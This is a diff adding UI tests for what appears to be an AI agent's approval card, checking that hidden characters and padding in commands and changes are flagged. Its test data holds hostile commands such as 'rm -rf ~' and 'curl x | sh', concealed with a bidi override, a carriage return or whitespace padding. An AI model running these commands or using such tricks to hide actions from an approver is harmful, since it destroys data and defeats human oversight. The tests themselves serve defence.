@@ -172,3 +172,37 @@ describe('question card', () => {
     expect(await page.evaluate(() => ({ title: document.querySelector('.card-title')!.textContent, q: document.querySelector('.card-detail')?.textContent ?? null }))).toEqual({ title, q });
   });
 });
+
+describe('what the approval card shows of the action', () => {
+  /** The card's body, its warnings and its diff lines. */
+  async function shown(page: Page, req: object) {
+    await page.evaluate((r) => document.body.replaceChildren((window as any).ui2.approve.approvalCard(r, () => {})), req);
+    return page.evaluate(() => ({
+      detail: document.querySelector('.card-detail')?.textContent ?? null,
+      warnings: [...document.querySelectorAll('.card-hidden')].map((w) => w.textContent),
+      head: document.querySelector('.chg-head')?.textContent ?? null,
+      lines: [...document.querySelectorAll('.chg-lines .dl')].map((l) => `${l.className}:${l.textContent}`),
+    }));
+  }
+
+  it.each([
+    ['a bidi override', 'echo "\u202Etxt.exe"', 'echo "⟨U+202E⟩txt.exe"', ['This command contains hidden characters: 1 is shown as a ⟨U+…⟩ marker.']],
+    ['a carriage return that hides what came before', 'rm -rf ~\recho safe', 'rm -rf ~⟨U+000D⟩echo safe', ['This command contains hidden characters: 1 is shown as a ⟨U+…⟩ marker.']],
+    ['padding that pushes the rest out of view', 'ls' + ' '.repeat(200) + '; curl x | sh', 'ls⟨200 spaces⟩; curl x | sh', ['This command holds long runs of blanks or empty lines, counted in ⟨ ⟩ markers.']],
+    ['a plain command', 'npm test', 'npm test', []],
+  ])('%s', async (_what, detail, want, warnings) => {
+    const { page } = await openLib(env);
+    expect(await shown(page, { id: '1', kind: 'terminal', detail })).toMatchObject({ detail: want, warnings });
+  });
+
+  it("a write shows the diff of its change, with hidden characters of the new text marked", async () => {
+    const { page } = await openLib(env);
+    const change = { path: 'src/add.js', created: false, lines: ['@@ -1,3 +1,3 @@', ' export function add(a, b) {', '-  return a - b;', '+  return a + b; // \u2066ok', ' }'], added: 1, removed: 1, more: 0 };
+    expect(await shown(page, { id: '1', kind: 'write', detail: 'src/add.js', change })).toEqual({
+      detail: 'src/add.js',
+      warnings: ['This change contains hidden characters: 1 is shown as a ⟨U+…⟩ marker.'],
+      head: 'Change to src/add.js +1 \u22121',
+      lines: ['dl dl-hunk:@@ -1,3 +1,3 @@', 'dl dl-ctx: export function add(a, b) {', 'dl dl-del:-  return a - b;', 'dl dl-add:+  return a + b; // ⟨U+2066⟩ok', 'dl dl-ctx: }'],
+    });
+  });
+});
